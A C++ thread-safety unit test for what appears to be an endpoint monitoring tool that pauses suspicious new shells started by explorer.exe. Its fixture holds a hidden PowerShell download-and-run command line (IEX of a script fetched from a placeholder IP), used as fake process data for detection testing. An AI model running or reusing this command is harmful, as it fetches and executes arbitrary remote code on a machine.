// The watch session with its threads started for real: the start poller hands a new shell to the
// responders, one pauses it and wakes the loop, and the loop's step takes the queued start, while
// the run loop's thread waits and steps. Run under ThreadSanitizer by scripts/test-threads.
#include <gtest/gtest.h>

#include <thread>

#include "base/process_flags.h"
#include "fakes/fake_platform.h"
#include "support/temp_folder.h"
#include "watch/watch.h"

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::TempFolder;

constexpr const char* kDownloadAndRun =
    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
    "Net.WebClient).DownloadString('http://198.51.100.7/a')\"";

// Starts the session's threads as joinable ones; `stop_threads` (and the destructor, before the
// fake platform goes) asks them to stop and joins them: the poller ends at the stop request, its
// job channel closes, and the responders end with it once they have judged every start sent.
class SessionThreads : public ::testing::Test {
 protected:
  SessionThreads() {
    stop_requested = false;
    fake.clock.set_unix(1700000000.0);
    fake.processes.add({.pid = 50, .parent = 0, .name = "init", .path = "/init", .start = 1});
    fake.processes.add({.pid = 4242, .parent = 50, .name = "brevant", .path = "/b", .start = 2});
    fake.processes.add({.pid = 100,
                        .parent = 50,
                        .name = "explorer.exe",
                        .path = "C:\\Windows\\explorer.exe",
                        .start = 3,
                        .command_line = "explorer.exe"});
  }
  ~SessionThreads() override {
    stop_threads();
    stop_requested = false;
  }

  void stop_threads() {
    stop_requested = true;
    for (std::thread& thread : threads) thread.join();
    threads.clear();
  }

  WatchSession start(const std::string& mode) {
    return start_watch_session_with(dir.path(), std::string(64, 'a'), mode, true, false, 20, {},
                                    [this](std::string name, std::function<void()> body) {
                                      names.push_back(std::move(name));
                                      threads.emplace_back(std::move(body));
                                      return true;
                                    });
  }

  // A new shell started by explorer.exe that downloads and runs a script.
  void start_shell(uint32_t pid) {
    fake.processes.add({.pid = pid,
                        .parent = 100,
                        .name = "CMD.EXE",
                        .path = "C:\\Windows\\System32\\cmd.exe",
                        .start = static_cast<uint64_t>(fake.clock.filetime_now()),
                        .command_line = kDownloadAndRun});
  }

  fakes::FakePlatform fake;
  TempFolder dir;
  std::vector<std::string> names;
  std::vector<std::thread> threads;
};

TEST_F(SessionThreads, AResponderPausesANewShellAndWakesTheLoopThatThenSteps) {
  WatchSession session = start("pause");
  ASSERT_EQ(names.size(), 5u);

  // The poller takes its first list on its own thread, so a shell started before that counts as
  // running already: start new ones until a responder has paused one and woken the loop.
  uint32_t pid = 1000;
  auto give_up = std::chrono::steady_clock::now() + 20s;
  while (!session.woken && std::chrono::steady_clock::now() < give_up) {
    start_shell(++pid);
    wait_for_next_step(session);
    if (!session.woken) std::this_thread::sleep_for(20ms);
  }
  ASSERT_TRUE(session.woken);
  // The woken step, with the responders still at work on the shells started last.
  watch_step(session);

  // Quiet from here on: every start the poller sent has been judged and queued.
  stop_threads();
  int paused = 0;
  {
    auto state = session.state->lock();
    ASSERT_FALSE(state.poisoned());
    EXPECT_EQ(state->cycle_count, 1u);
    for (uint32_t shell = 1001; shell <= pid; ++shell) {
      // A shell is paused once at most, by a responder or by the cycle, and the state knows it.
      int count = fake.processes.get(shell)->suspend_count;
      EXPECT_LE(count, 1) << shell;
      if (count == 0) continue;
      ++paused;
      ProcessPair pair{shell, fake.processes.get(shell)->start};
      EXPECT_TRUE(state->responder_pauses.contains(pair) || state->paused_pairs.contains(pair))
          << shell;
    }
  }
  EXPECT_GE(paused, 1);

  // The next step takes what the responders queued since the last one.
  watch_step(session);
  EXPECT_EQ(session.state->lock()->cycle_count, 2u);
  auto starts = session.starts->lock();
  EXPECT_TRUE(starts->empty());
}

// The wait between steps checks for a stop only once a second: what ends it at once is the wake
// channel closing, which needs every thread that holds a sending end of it to end with the stop.
TEST_F(SessionThreads, AStopEndsEveryThreadThatCouldWakeTheLoopSoTheWakeChannelCloses) {
  for (const char* mode : {"report", "pause"}) {
    WatchSession session = start(mode);
    ASSERT_EQ(names.size(), 5u);
    EXPECT_FALSE(session.wake.disconnected()) << mode;
    stop_threads();
    EXPECT_TRUE(session.wake.disconnected()) << mode;
    stop_requested = false;
    names.clear();
  }
}

}  // namespace
}  // namespace brevant
